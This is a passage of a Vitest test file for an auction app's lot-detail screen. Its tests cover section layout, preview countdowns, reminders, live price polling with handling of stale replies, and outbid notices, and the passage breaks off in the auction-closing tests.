import { beforeEach, describe, expect, it, vi } from 'vitest'
import { activeTimerCount, getCurrentPages, navigateTo } from '@/kit'
import { createFakePlatform, envelope, type FakePlatform } from '@/kit/fake'
import { formatDate } from '@/common/date'
import { inZones, isRequestTo, scriptEndpoint, sentTo, serveEmptyHome } from '@/api/testing'
import { aLot, anOffer, aStore, holdRequests, type HeldRequest } from '@/api/fixtures'
import type { LotRecord, OfferMax, OfferRecord, Paged } from '@/api/types'
import { Route, routeUrl } from '@/app/routes'
import { testUser, unmountScreen, openScreen, type MountedScreen } from '@/app/testing'

const DETAIL = Route.goodsDetails
const HOME = Route.home
const HAND_OFF = Route.naBackH5
const ORDERS = routeUrl('orderManagement', { type: 0 })
const PAID = Route.paySuccessful

/**
 * Both variables are shared by the helpers below. `fake` is replaced before each case, and `open`
 * mounts on whichever one is current, so a case that assigns a new `fake` has to call `open`
 * again.
 */
let fake: FakePlatform
let s: MountedScreen

const lot = aLot
const offer = (auctionNumber: string, offerMoney: number): OfferRecord => anOffer(auctionNumber, offerMoney)
/** A first page of offers; the service holds ten more than it sends. */
const offers = (...records: OfferRecord[]): Paged<OfferRecord> => ({ records, total: records.length + 10 })
/**
 * The defaults describe an auction where nothing has happened yet: 100 equals the start price
 * shown for the default lot, so a poll with this reply neither vibrates nor reloads the offers.
 * The end time lies five minutes after the frozen clock, which leaves room for cases that tick a
 * few seconds.
 */
const maxReply = (over: Partial<OfferMax> = {}): OfferMax => ({
  maxAuctionPrice: 100,
  signUpUserCount: 3,
  visitUserCount: 25,
  auctionEndTime: '2024-05-03 10:05:00',
  ...over,
})

interface OpenOptions {
  /**
   * Three cases: left out means `testUser`, an object means that user, and `null` means a guest
   * with no login at all.
   */
  user?: Record<string, unknown> | null
  offers?: Paged<OfferRecord>
  /**
   * A function is evaluated for each poll, so a case can change the reply midway by changing a
   * variable the function reads.
   */
  max?: OfferMax | ((fields: { goodId: unknown }) => OfferMax)
  /**
   * Runs after the default scripts and the login, so what it scripts replaces the defaults.
   */
  before?: () => void
}

/** Opens the lot detail of `record` (a fixed lot, or one that changes with the clock). */
async function open(record: LotRecord | (() => LotRecord), opts: OpenOptions = {}) {
  const opened = await openScreen(DETAIL, {
    platform: fake,
    query: { goodId: 7 },
    user: opts.user,
    replies: {
      payConfigGet: { softwareServiceProportion: 0.05 },
      getAuctionList: { auctionBulletin: '公告第一行\n  公告第二行', auctionNotice: '须知全文' },
      getGoodDetail: typeof record === 'function' ? () => record() : record,
      getOfferRecordList: opts.offers ?? offers(),
      getOfferMaxMoney: opts.max ?? maxReply(),
      overAuction: null,
      setGoodRemind: null,
    },
    before: () => {
      serveEmptyHome(fake)
      opts.before?.()
    },
  })
  s = opened.screen
}

/**
 * The async variant lets promises settle between timers, so a reply that starts another request or
 * timer is followed within the same tick. `tick(0)` moves no time on and serves to let pending
 * replies and rendering finish.
 */
async function tick(ms: number) {
  await vi.advanceTimersByTimeAsync(ms)
  await s.flush()
}
/**
 * Settles the outcome of the tap before returning. Two calls in a row are therefore two separate
 * taps, the second one meeting whatever state the first has left.
 */
async function tap(selector: string, index = 0) {
  await s.top().findAll(selector)[index].trigger('click')
  await tick(0)
}
/**
 * Throws when nothing matches, so absence has to be checked with `has`. The text comes back
 * trimmed; cases where blanks matter read `textContent` instead.
 */
const text = (selector: string) => s.top().find(selector).text()
const texts = (selector: string) =>
  s
    .top()
    .findAll(selector)
    .map((w) => w.text())
const has = (selector: string) => s.top().find(selector).exists()
/**
 * Routes from the bottom of the page stack to the top, without their queries.
 */
const routesNow = () => getCurrentPages().map((p) => p.route)

beforeEach(() => {
  vi.useFakeTimers()
  vi.setSystemTime(new Date(2024, 4, 3, 10, 0, 0))
  fake = createFakePlatform()
})
describe('what the lot detail shows', () => {
  it('lays out a running lot section by section', async () => {
    await open(
      lot({
        goodLink: '/files/v.mp4',
        goodIntroduce: JSON.stringify([
          { type: 0, value: '  品相完好' },
          { type: 1, value: '/files/i1.jpg', width: 50 },
        ]),
        goodIntroduceEnclosure: JSON.stringify({ name: '鉴定证书.pdf', url: '/files/cert.pdf' }),
        recommendGoodList: [
          lot({ goodId: 21, goodName: '民国粉彩盘', goodState: 1, goodStartPrice: 300, auctionStartTime: '2024-05-04 09:00:00' }),
        ],
      }),
      { offers: offers(offer('A12', 150), offer('B7', 140)), user: { ...testUser, storeVO: { storeId: 3 } } },
    )
    expect(sentTo(fake, 'payConfigGet')).toEqual([{ id: 1 }])
    expect(sentTo(fake, 'getAuctionList')).toEqual([{ id: 1 }])
    expect(sentTo(fake, 'getGoodDetail')).toEqual([{ goodId: '7' }])
    expect(sentTo(fake, 'getOfferRecordList')).toEqual([{ goodId: '7', pageNo: 1, pageSize: 10 }])
    expect(fake.dialogs.loadingHistory[0]).toEqual({ title: '加载中' })
    expect(fake.dialogs.loading).toBeNull()

    expect(text('.detail__badge')).toBe('竞拍中')
    expect(text('.detail__time')).toBe('0天00时05分00秒')
    expect(has('.detail__camera')).toBe(true)
    expect(s.top().find('.media-gallery__video').attributes()).toMatchObject({ src: '/files/v.mp4', controls: '', autoplay: '', loop: '' })
    expect(
      s
        .top()
        .findAll('.media-gallery__pic')
        .map((w) => w.attributes('src')),
    ).toEqual(['/files/p1.jpg', '/files/p2.jpg', '/files/p3.jpg'])
    expect(text('.detail__name')).toBe('清代青花瓷瓶')
    expect(text('.detail__counters')).toBe('3人报名4人设置提醒25人围观')
    expect(text('.detail__offers .detail__heading h3')).toBe('竞拍记录（12）')
    expect(text('.detail__offers .detail__all')).toBe('全部')
    expect(texts('.detail__offers .bidding-item')).toEqual(['领先A12￥150', '出局B7￥140'])
    expect(texts('.detail__fee')).toEqual(['成交后，需另支付成交价5%的平台软件服务费'])
    expect(texts('.detail__term')).toEqual([
      '保证金￥50',
      '评估价￥2000',
      '起始价￥100',
      '加价幅度￥10',
      '竞价周期1时30分',
      '延时周期1分30秒',
    ])
    expect(texts('.detail__row')).toEqual(['标的物所在地区浙江省/杭州市', '取货方式自提 | 到付'])
    expect((s.top().find('.detail__intro-text').element as HTMLElement).textContent).toBe('  品相完好')
    expect(s.top().find('.detail__intro-pic').attributes('style')).toContain('width: 50%')
    expect(text('.detail__enclosure')).toBe('附件鉴定证书.pdf')
    expect(texts('.fold-text__title')).toEqual(['竞拍公告', '竞买须知'])
    expect((s.top().find('.fold-text__body').element as HTMLElement).textContent).toBe('公告第一行\n  公告第二行')
    expect(texts('.goods-a__title')).toEqual(['民国粉彩盘'])
    expect(text('.goods-a__price-line')).toBe('起拍价￥300')

    // Sections in their order down the page.
    const order = [
      '.media-gallery',
      '.detail__name',
      '.detail__offers',
      '.detail__store',
      '.detail__fees',
      '.auction-process',
      '.detail__intro',
      '.fold-text',
      '.detail__recommend',
    ]
    const all = s
      .top()
      .findAll('.detail__scroll *')
      .map((w) => w.element)
    const positions = order.map((sel) => all.indexOf(s.top().find(sel).element))
    expect(positions.every((p) => p >= 0)).toBe(true)
    expect([...positions].sort((a, b) => a - b)).toEqual(positions)
  })

  it('says 暂无 for a lot without an appraised value', async () => {
    await open(lot({ goodEvaluationPrice: undefined }))
    expect(texts('.detail__term')[1]).toBe('评估价暂无')
  })

  it('shows nothing until the lot has loaded, and keeps the indicator from spinning on a failed load', async () => {
    await open(lot(), { before: () => scriptEndpoint(fake, 'getGoodDetail', { fail: '拍品不存在' }) })
    expect(fake.dialogs.toastTexts).toEqual(['拍品不存在'])
    expect(fake.dialogs.loading).toBeNull()
    expect(has('.detail')).toBe(false)
    expect(activeTimerCount()).toBe(0)
  })

  it.each([
    ['90 minutes and 90 seconds', 90, 90, '1时30分', '1分30秒'],
    ['whole hours and under a minute', 120, 45, '2时0分', '0分45秒'],
    ['nothing', 0, 0, '0时0分', '0分0秒'],
  ])('derives the periods from %s', async (_label, free, limit, freeText, limitText) => {
    await open(lot({ goodState: 3, auctionFreeTime: free, auctionLimitTime: limit }))
    expect(texts('.detail__term').slice(4)).toEqual([`竞价周期${freeText}`, `延时周期${limitText}`])
  })

  it.each([
    ['a share of the price', { commissionOpen: 1, commissionMode: 0, commissionMoney: 0.03 }, '成交后，需另支付成交价3%的佣金'],
    ['a fixed amount', { commissionOpen: 1, commissionMode: 1, commissionMoney: 200 }, '成交后，需另支付200元的佣金'],
  ])('adds the commission note for %s', async (_label, over, note) => {
    await open(lot({ goodState: 3, ...over }), { before: () => scriptEndpoint(fake, 'payConfigGet', { softwareServiceProportion: 0.07 }) })
    expect(texts('.detail__fee')).toEqual(['成交后，需另支付成交价7%的平台软件服务费', note])
  })

  it('shows an ended lot with its final offer and runs no timer', async () => {
    await open(lot({ goodState: 3, currentOfferMoney: 880, auctionEndTime: '2024-05-02 20:00:00' }))
    expect(text('.detail__badge')).toBe('已结束')
    expect(text('.detail__time')).toBe('2024-05-02 20:00:00')
    expect(text('.detail__price')).toBe('当前价￥880')
    expect(has('.detail__remind')).toBe(false)
    expect(activeTimerCount()).toBe(0)
    await tick(3000)
    expect(sentTo(fake, 'getOfferMaxMoney')).toHaveLength(0)
  })

  it('opens the preview at the tapped picture, in the carousel and in the introduction', async () => {
    const intro = [
      { type: 0, value: '一' },
      { type: 0, value: '二' },
      { type: 1, value: '/files/i1.jpg' },
      { type: 0, value: '三' },
      { type: 1, value: '/files/i2.jpg', width: 60 },
    ]
    await open(lot({ goodState: 3, goodIntroduce: JSON.stringify(intro) }))
    await tap('.detail__intro-pic', 0)
    await tap('.detail__intro-pic', 1)
    await tap('.media-gallery__pic', 1)
    expect(fake.media.previews).toEqual([
      { urls: ['/files/i1.jpg', '/files/i2.jpg'], current: 0 },
      { urls: ['/files/i1.jpg', '/files/i2.jpg'], current: 1 },
      { urls: ['/files/p1.jpg', '/files/p2.jpg', '/files/p3.jpg'], current: 1 },
    ])
    expect(s.top().findAll('.detail__intro-pic')[0].attributes('style')).toContain('width: 100%')
  })

  it('opens the bulletin and the notice in full on "查看更多"', async () => {
    await open(lot({ goodState: 3 }))
    expect(texts('.fold-text__more')).toEqual(['查看更多', '查看更多'])
    await tap('.fold-text__more', 1)
    expect(s.top().findAll('.fold-text')[1].find('.fold-text__more').exists()).toBe(false)
    expect(s.top().findAll('.fold-text__box')[1].classes()).not.toContain('is-collapsed')
    expect(s.top().findAll('.fold-text__box')[0].classes()).toContain('is-collapsed')
  })

  it('opens the full offer list from "全部"', async () => {
    await open(lot({ goodState: 3 }), { offers: offers(offer('A12', 150)) })
    await tap('.detail__all')
    expect(s.pushes().at(-1)).toBe('/pages/goods/auctionRecord/auctionRecord?goodId=7')
  })

  it.each([
    ['with its logo', { storeVO: aStore({ storeId: 5, storeLogo: '/files/logo-5.png' }) }, '/files/logo-5.png', '新街古玩'],
    ['without a logo', { storeVO: aStore({ storeId: 5 }) }, null, '新街古玩'],
    ['named only by its id', { storeId: 5, storeVO: null }, null, '商家店铺'],
  ])('shows the store %s in a row that opens its page with storeId', async (_label, over, logo, name) => {
    await open(lot({ goodState: 3, storeId: 5, ...over }), {
      before: () => {
        scriptEndpoint(fake, 'getStoreInfo', aStore({ storeId: 5 }))
        scriptEndpoint(fake, 'getStoreGoodList', { records: [], total: 0 })
      },
    })
    const row = s.top().find('.detail__store-row')
    expect(row.element.tagName).toBe('BUTTON')
    expect(row.find('.detail__store-name').text()).toBe(name)
    expect(row.find('.detail__store-chevron').exists()).toBe(true)
    if (logo) expect(row.find('img.detail__store-logo').attributes('src')).toBe(logo)
    else expect(row.find('.detail__store-logo.is-empty').text()).toBe('店铺')
    await tap('.detail__store-row')
    expect(s.pushes().at(-1)).toBe(routeUrl('storePage', { storeId: 5 }))
    expect(routesNow()).toEqual([HOME, DETAIL, Route.storePage])
    expect(sentTo(fake, 'getStoreInfo')).toEqual([{ id: '5' }])
  })

  it('shows no store row for a lot that names no store', async () => {
    await open(lot({ goodState: 3, storeId: undefined, storeVO: null }))
    expect(has('.detail__store')).toBe(false)
  })

  it('offers the camera only to a user with a store, and discards the picture', async () => {
    await open(lot({ goodState: 3 }))
    expect(has('.detail__camera')).toBe(false)
    fake = createFakePlatform()
    await open(lot({ goodState: 3 }), { user: { ...testUser, storeVO: { storeId: 9 } } })
    fake.media.nextImages([{ path: 'blob:1', size: 10, name: 'a.jpg', type: 'image/jpeg' }])
    await tap('.detail__camera')
    expect(fake.media.imageRequests).toEqual([{ count: 1, sourceType: ['camera'] }])
    expect(sentTo(fake, 'getGoodDetail')).toHaveLength(1)
  })

  it('shares the lot by name, address and first picture', async () => {
    await open(lot({ goodState: 3 }))
    await tap('.kit-titlebar__share')
    expect(fake.share.shared).toEqual([{ title: '清代青花瓷瓶', path: `${DETAIL}?goodId=7`, imageUrl: '/files/p1.jpg' }])
  })
})

type Held = HeldRequest<'getOfferRecordList'>

describe('the offers panel while the offers come', () => {
  const kept = () => s.top().find('.detail__offers[aria-hidden="true"]')
  it.each([
    ['with a current offer: kept, then the offers', 150, (h: Held) => h.answer(offers(offer('A12', 150))), true, ['领先A12￥150']],
    ['with a current offer, the list failing: kept, then gone', 150, (h: Held) => h.drop(), true, []],
    ['without offers: nothing kept', 0, (h: Held) => h.answer(offers()), false, []],
  ])('%s', async (_label, current, settle, keeps, shown) => {
    let held: Held[] = []
    await open(lot({ currentOfferMoney: current }), { before: () => (held = holdRequests(fake, 'getOfferRecordList')) })
    expect(has('.detail__price-value')).toBe(true)
    expect(kept().exists()).toBe(keeps)
    if (keeps) expect(kept().find('.detail__offers-kept').exists()).toBe(true)
    settle(held[0])
    await tick(0)
    expect(kept().exists()).toBe(false)
    expect(texts('.detail__offers .bidding-item')).toEqual(shown)
  })
})

describe('pinned offers strip', () => {
  // Sets the offset and fires the event by hand, so the case does not depend on the test DOM doing
  // so. The event does not bubble, so it has to be dispatched on the scrolling element itself.
  async function scrollTo(top: number) {
    const el = s.top().find('.kit-page__scroll').element as HTMLElement
    el.scrollTop = top
    el.dispatchEvent(new Event('scroll'))
    await tick(0)
  }

  it('pins the offers past 372 pixels while the lot runs and has offers', async () => {
    await open(lot(), { offers: offers(offer('A12', 150), offer('B7', 140)), max: maxReply({ maxAuctionPrice: 150 }) })
    // The limit is exclusive: at 372 the strip is still absent, and one pixel further it appears.
    await scrollTo(372)
    expect(has('.detail__pinned')).toBe(false)
    await scrollTo(373)
    expect(texts('.detail__pinned .bidding-item')).toEqual(['领先A12￥150', '出局B7￥140'])
    await scrollTo(100)
    expect(has('.detail__pinned')).toBe(false)
  })

  // The rows are built when the cases are collected, before `beforeEach` has set the clock or made
  // `fake`, so they may use neither. The same holds for the other tables here.
  it.each([
    ['in preview', lot({ goodState: 1, auctionStartTime: '2024-05-03 12:00:00' }), offers(offer('A12', 150))],
    ['without offers', lot(), offers()],
  ])('never pins a lot %s', async (_label, record, list) => {
    await open(record, { offers: list })
    await scrollTo(800)
    expect(has('.detail__pinned')).toBe(false)
  })
})

describe('preview countdown', () => {
  it('reloads at the start second and begins polling without user action', async () => {
    // Five seconds after the frozen clock, the same moment as the start time in the record below.
    const startAt = new Date(2024, 4, 3, 10, 0, 5).getTime()
    // The service's lot changes state purely by the clock, so only a reload by the screen itself
    // can bring the change onto the page.
    await open(() => lot(Date.now() >= startAt ? { goodState: 2 } : { goodState: 1, auctionStartTime: '2024-05-03 10:00:05' }))
    expect(text('.detail__badge')).toBe('预告中')
    expect(text('.detail__time')).toBe('2024-05-03 10:00:05')
    expect(text('.detail__price')).toBe('起拍价￥100')
    expect(activeTimerCount()).toBe(1)
    // One second short of the start: no reload yet, and no polling, because a preview lot only
    // counts down.
    await tick(4000)
    expect(sentTo(fake, 'getGoodDetail')).toHaveLength(1)
    expect(sentTo(fake, 'getOfferMaxMoney')).toHaveLength(0)
    await tick(1000)
    // The reload is followed at once by a first poll, without waiting for the next second.
    expect(sentTo(fake, 'getGoodDetail')).toHaveLength(2)
    expect(sentTo(fake, 'getOfferMaxMoney')).toEqual([{ goodId: '7' }])
    expect(text('.detail__badge')).toBe('竞拍中')
    // The poll timer takes the place of the countdown; two here would mean that the countdown was
    // left running.
    expect(activeTimerCount()).toBe(1)
    await tick(2000)
    // One poll at the start plus one for each of the two seconds since.
    expect(sentTo(fake, 'getOfferMaxMoney')).toHaveLength(3)
    expect(sentTo(fake, 'getGoodDetail')).toHaveLength(2)
  })

  it('keeps exactly one countdown after a reminder is set during the preview', async () => {
    const preview = lot({ goodState: 1, auctionStartTime: '2024-05-03 12:00:00', isRemindGood: 0, remindUserCount: 4 })
    await open(preview)
    expect(text('.detail__remind')).toBe('设置提醒')
    // Set only after the first load, so the new state and the count of 5 can reach the page only
    // through the reload that follows the reminder.
    scriptEndpoint(fake, 'getGoodDetail', { ...preview, isRemindGood: 1, remindUserCount: 5 })
    await tap('.detail__remind')
    expect(sentTo(fake, 'setGoodRemind')).toEqual([{ goodId: '7' }])
    expect(fake.dialogs.toasts).toEqual([{ title: '设置提醒成功', icon: 'none' }])
    expect(text('.detail__remind')).toBe('已设置提醒')
    expect(text('.detail__counters')).toContain('5人设置提醒')
    expect(fake.dialogs.loading).toBeNull()
    // The reload after the reminder sets up the countdown again. If the old one were not cleared
    // first, there would be two, and the start would trigger two reloads.
    expect(activeTimerCount()).toBe(1)
  })

  it('asks a guest to log in before setting a reminder, and sends nothing when declined', async () => {
    await open(lot({ goodState: 1, auctionStartTime: '2024-05-03 12:00:00' }), { user: null })
    await tap('.detail__remind')
    // `answerModal` returns what the modal was asked to show while declining it, so one line
    // checks the wording and gives the answer.
    expect(fake.dialogs.answerModal(false)).toMatchObject({ content: '点击登录后即可体验更多功能！' })
    await tick(0)
    expect(sentTo(fake, 'setGoodRemind')).toHaveLength(0)
  })
})

describe('the reminder', () => {
  // Shared by the cases of this group, which spread it into a new object when they need a change
  // and do not write to it.
  const preview = lot({ goodState: 1, auctionStartTime: '2024-05-03 12:00:00', isRemindGood: 0 })

  it('keeps "设置提醒成功" in view: the reload after it raises no loading indicator in its place', async () => {
    await open(preview)
    scriptEndpoint(fake, 'getGoodDetail', { ...preview, isRemindGood: 1 })
    // No history can have length -1, so the comparison below fails if the success toast is never
    // shown.
    let loadingsAtToast = -1
    // The original method is kept, bound to its object, before the spy replaces it. The spy passes
    // each call on, so the toast is still recorded.
    const toast = fake.dialogs.toast.bind(fake.dialogs)
    vi.spyOn(fake.dialogs, 'toast').mockImplementation((opts) => {
      // Notes how many loading indicators had been raised when the toast appeared. A quiet reload
      // leaves that number unchanged.
      if (opts.title === '设置提醒成功') loadingsAtToast = fake.dialogs.loadingHistory.length
      toast(opts)
    })
    await tap('.detail__remind')
    expect(fake.dialogs.toastTexts).toEqual(['设置提醒成功'])
    expect(fake.dialogs.loadingHistory).toHaveLength(loadingsAtToast)
    expect(sentTo(fake, 'getGoodDetail')).toHaveLength(2)
    expect(text('.detail__remind')).toBe('已设置提醒')
  })

  it('shows the reminder on its way and sends it once however fast the taps', async () => {
    await open(preview)
    // The request stays unanswered, so the second tap falls while the first is still on its way.
    const held = holdRequests(fake, 'setGoodRemind')
    await tap('.detail__remind')
    await tap('.detail__remind')
    expect(held).toHaveLength(1)
    expect(s.top().find('.detail__remind').attributes('aria-busy')).toBe('true')
    held[0].answer(null)
    await tick(0)
    // The attribute is removed once the reply is in, not set to 'false'.
    expect(s.top().find('.detail__remind').attributes('aria-busy')).toBeUndefined()
  })

  it('meets a user whose login the service ended with the login modal at the next tap', async () => {
    await open(preview)
    // Code 1101 makes the app drop its stored login, so the next tap is treated like a guest's: it
    // raises the login modal and sends nothing, which is why the count stays at one.
    scriptEndpoint(fake, 'setGoodRemind', { fail: '', code: 1101 })
    await tap('.detail__remind')
    expect(fake.storage.get('token')).toBe('')
    expect(fake.dialogs.loading).toBeNull()
    await tap('.detail__remind')
    expect(fake.dialogs.answerModal(false)).toMatchObject({ content: '点击登录后即可体验更多功能！' })
    expect(sentTo(fake, 'setGoodRemind')).toHaveLength(1)
  })

  it('says so when the reminder cannot reach the service, and takes the next tap', async () => {
    await open(preview)
    // With `once`, only the next request fails; after that the successful reply scripted by `open`
    // applies again. The second tap can get through only if the failure has released the busy
    // state.
    scriptEndpoint(fake, 'setGoodRemind', 'network', { once: true })
    await tap('.detail__remind')
    expect(fake.dialogs.toastTexts).toEqual(['网络异常，请重试'])
    await tap('.detail__remind')
    expect(sentTo(fake, 'setGoodRemind')).toHaveLength(2)
    expect(fake.dialogs.toastTexts).toEqual(['网络异常，请重试', '设置提醒成功'])
  })
})

describe('live poll', () => {
  it('takes a new highest price with "当前价", vibrates once per change and reloads the offers', async () => {
    let max = 150
    await open(lot(), { max: () => maxReply({ maxAuctionPrice: max, signUpUserCount: 0, visitUserCount: 30 }) })
    expect(text('.detail__price')).toBe('当前价￥150')
    // The first poll, made on opening, already counts as a change: it brings 150 where the start
    // price is 100.
    expect(fake.device.vibrations).toEqual(['long'])
    // One request from the first load and one because the highest price changed.
    expect(sentTo(fake, 'getOfferRecordList')).toHaveLength(2)
    // A zero count from the service keeps the one held; a non-zero one is taken.
    expect(text('.detail__counters')).toBe('3人报名4人设置提醒30人围观')
    await tick(2000)
    // Two further polls repeated 150. Vibration follows a change of price, not each reply.
    expect(fake.device.vibrations).toEqual(['long'])
    max = 160
    await tick(1000)
    expect(text('.detail__price')).toBe('当前价￥160')
    expect(fake.device.vibrations).toEqual(['long', 'long'])
    expect(sentTo(fake, 'getOfferRecordList')).toHaveLength(3)
  })

  it('does not vibrate when the highest price is still the start price', async () => {
    // The start price is a string here and the polled price a number. Comparing them without
    // converting would see a change from '100' to 100 and vibrate.
    await open(lot({ goodStartPrice: '100' }), { max: maxReply({ maxAuctionPrice: 100 }) })
    await tick(3000)
    expect(fake.device.vibrations).toEqual([])
    expect(text('.detail__price')).toBe('当前价￥100')
  })

  it('follows an end time that a reply moves later', async () => {
    let end = '2024-05-03 10:00:03'
    await open(lot(), { max: () => maxReply({ auctionEndTime: end }) })
    expect(text('.detail__time')).toBe('0天00时00分03秒')
    await tick(2000)
    expect(text('.detail__time')).toBe('0天00时00分01秒')
    // Moved just before the poll at 10:00:03, the very second at which the old end would be
    // reached. Going by the new end, 10:01:00 minus 10:00:03 leaves 57 seconds and nothing is
    // closed.
    end = '2024-05-03 10:01:00'
    await tick(1000)
    expect(text('.detail__time')).toBe('0天00时00分57秒')
    await tick(5000)
    expect(text('.detail__time')).toBe('0天00时00分52秒')
    expect(sentTo(fake, 'overAuction')).toHaveLength(0)
    expect(activeTimerCount()).toBe(1)
  })

  it('never steps back to a stale reply that arrives after a newer one', async () => {
    await open(lot())
    // The poll made on opening has been answered by now, so the two held ones are those sent at
    // 10:00:01 and 10:00:02.
    const held = holdRequests(fake, 'getOfferMaxMoney')
    await tick(2000)
    expect(held).toHaveLength(2)
    held[1].answer(maxReply({ maxAuctionPrice: 200 }))
    await tick(0)
    expect(text('.detail__price')).toBe('当前价￥200')
    // The late reply is harmful in two ways if it is applied: it lowers the price to 150, and its
    // end time is already past, which would close the auction.
    held[0].answer(maxReply({ maxAuctionPrice: 150, auctionEndTime: '2024-05-03 10:00:01' }))
    await tick(0)
    expect(text('.detail__price')).toBe('当前价￥200')
    expect(fake.device.vibrations).toEqual(['long'])
    expect(sentTo(fake, 'overAuction')).toHaveLength(0)
    await tick(1000)
    // Sent after both earlier polls, so it is newer than the last reply taken and must be
    // accepted. Dropping stale replies must not block later ones.
    held[2].answer(maxReply({ maxAuctionPrice: 210 }))
    await tick(0)
    expect(text('.detail__price')).toBe('当前价￥210')
    expect(fake.device.vibrations).toEqual(['long', 'long'])
  })

  it('keeps polling through a failed poll', async () => {
    await open(lot(), { max: maxReply({ maxAuctionPrice: 150 }) })
    scriptEndpoint(fake, 'getOfferMaxMoney', 'network', { once: true })
    await tick(1000)
    expect(text('.detail__price')).toBe('当前价￥150')
    await tick(1000)
    // The poll on opening, the failed one and the one after it.
    expect(sentTo(fake, 'getOfferMaxMoney')).toHaveLength(3)
    expect(activeTimerCount()).toBe(1)
  })

  // The second row matters because a request that never settles raises no error; the loss must be
  // noticed from the time without a good reply. `as const` keeps the two answers as literal types
  // for `scriptEndpoint`.
  it.each([
    ['fail', 'network'],
    ['never answer', 'pending'],
  ] as const)(
    'says the connection is lost while polls %s, keeps polling, and clears the notice at the first good reply',
    async (_label, answer) => {
      await open(lot(), { max: maxReply({ maxAuctionPrice: 150 }) })
      const notice = () => (has('.live-notice__text') ? text('.live-notice__text') : '')
      scriptEndpoint(fake, 'getOfferMaxMoney', answer)
      // A short gap is not reported: after two seconds there is no notice, while after twelve
      // there has to be one.
      await tick(2000)
      expect(notice()).toBe('')
      await tick(10000)
      expect(notice()).toBe('网络连接中断，正在重连…')
      expect(text('.detail__price')).toBe('当前价￥150')
      // One poll on opening and one for each of twelve seconds. Polls go out by the clock and do
      // not wait for earlier ones to be answered.
      expect(sentTo(fake, 'getOfferMaxMoney')).toHaveLength(13)
      scriptEndpoint(fake, 'getOfferMaxMoney', maxReply({ maxAuctionPrice: 160 }))
      await tick(1000)
      expect(notice()).toBe('')
      expect(text('.detail__price')).toBe('当前价￥160')
      expect(fake.dialogs.toastTexts).toEqual([])
    },
  )

  it('stops polling a lot the service no longer knows, saying so once', async () => {
    await open(lot())
    // A refusal by the service differs from a network failure: it is final, so polling ends at
    // once and the message appears a single time.
    scriptEndpoint(fake, 'getOfferMaxMoney', { fail: '拍品不存在' })
    await tick(10000)
    expect(fake.dialogs.toastTexts).toEqual(['拍品不存在'])
    // The poll on opening and the one that was refused.
    expect(sentTo(fake, 'getOfferMaxMoney')).toHaveLength(2)
    expect(activeTimerCount()).toBe(0)
  })

  it('keeps the newest offer list when an older reload answers last', async () => {
    let max = 150
    await open(lot(), { max: () => maxReply({ maxAuctionPrice: max }) })
    // Both reloads below are held: the first is caused by the change to 160, the second by the
    // change to 170. Answering them in reverse lets the older list arrive last, and it must not
    // replace the newer one.
    const held = holdRequests(fake, 'getOfferRecordList')
    max = 160
    await tick(1000)
    max = 170
    await tick(1000)
    held[1].answer(offers(offer('C3', 170), offer('A12', 160)))
    held[0].answer(offers(offer('A12', 160)))
    await tick(0)
    expect(texts('.detail__offers .bidding-item')).toEqual(['领先C3￥170', '出局A12￥160'])
  })
})

describe('whether the signed-up buyer leads', () => {
  const OUTBID = '您的出价已被超越'
  const mark = () => (has('.detail__price .lead-mark') ? text('.detail__price .lead-mark') : '')
  const outbidToasts = () => fake.dialogs.toastTexts.filter((t) => t === OUTBID)

  it.each([
    ['leads', '领先', 'A12', [offer('A12', 150), offer('B7', 140)], 2],
    ['was passed before the lot opened', '已被超越', 'A12', [offer('B7', 160), offer('A12', 150)], 2],
    ['has not bid', '', 'A12', [offer('B7', 160)], 2],
    ['has no bidder number', '', null, [offer('B7', 160), offer('A12', 150)], 2],
    ['holds the first offer of an ended lot', '', 'A12', [offer('A12', 150)], 3],
  ])('a buyer who %s sees %j beside the price, with no toast', async (_label, shown, auctionNumber, records, goodState) => {
    const price = records[0].offerMoney
    await open(lot({ auctionNumber, goodState, currentOfferMoney: price }), {
      offers: offers(...records),
      max: maxReply({ maxAuctionPrice: price }),
    })
    expect(mark()).toBe(shown)
    expect(text('.detail__price-value')).toBe(`￥${price}`)
    expect(fake.dialogs.toastTexts).toEqual([])
  })

  it('tells a leading buyer once when another offer passes theirs, and leads again after their next bid', async () => {
    let list = [offer('A12', 150), offer('B7', 140)]
    await open(lot({ auctionNumber: 'A12' }), {
      before: () => {
        scriptEndpoint(fake, 'getOfferRecordList', () => offers(...list))
        scriptEndpoint(fake, 'getOfferMaxMoney', () => maxReply({ maxAuctionPrice: list[0].offerMoney }))
      },
    })
    expect(mark()).toBe('领先')
    list = [offer('B7', 160), ...list]
    await tick(1000)
    expect(texts('.detail__offers .bidding-item')[0]).toBe('领先B7￥160')
    expect(mark()).toBe('已被超越')
    expect(fake.dialogs.toasts).toEqual([{ title: OUTBID, icon: 'none' }])
    await tick(2000)
    expect(mark()).toBe('已被超越')
    expect(outbidToasts()).toHaveLength(1)

    // The buyer bids again on the hand-off page and comes back to the lot.
    await tap('.detail__bid')
    expect(routesNow()).toEqual([HOME, DETAIL, HAND_OFF])
    list = [offer('A12', 170), ...list]
    await s.back()
    await tick(0)
    expect(mark()).toBe('领先')
    expect(texts('.detail__offers .bidding-item')[0]).toBe('领先我的￥170')
    expect(outbidToasts()).toHaveLength(1)
  })

  it('tells a buyer who led when they come back to the lot passed', async () => {
    let list = [offer('A12', 150)]
    await open(lot({ auctionNumber: 'A12' }), {
      before: () => {
        scriptEndpoint(fake, 'getOfferRecordList', () => offers(...list))
        scriptEndpoint(fake, 'getOfferMaxMoney', () => maxReply({ maxAuctionPrice: list[0].offerMoney }))
      },
    })
    expect(mark()).toBe('领先')
    await navigateTo(PAID)
    await tick(0)
    list = [offer('B7', 160), ...list]
    await s.back()
    await tick(0)
    expect(mark()).toBe('已被超越')
    expect(outbidToasts()).toHaveLength(1)
  })
})

describe('closing the auction', () => {
  // True from 10:00:02 on, two seconds after the frozen clock.
  const ended = () => Date.now() >= new Date(2024, 4, 3, 10, 0, 2).getTime()
  // Opens a running lot and lets it reach its end. `auctionNumber` is the user's own number,
  // `null` for someone who did not sign up; the first record of `list` decides the winner, so with
  // the default list A12 wins and B7 loses.
  async function runToEnd(auctionNumber: string | null, list = offers(offer('A12', 150), offer('B7', 140))) {
    await open(() => lot({ goodState: ended() ? 3 : 2, auctionNumber, auctionEndTime: '2024-05-03 10:00:02', currentOfferMoney: 150 }), {
      offers: list,
      max: maxReply({ maxAuctionPrice: 150, auctionEndTime: '2024-05-03 10:00:02' }),
    })
    await tick(2000)
  }

  it('closes, reloads and congratulates the winner, whose confirmation opens the orders', async () => {
    await runToEnd('A12')
    expect(sentTo(fake, 'overAuction')).toEqual([{ goodId: '7' }])
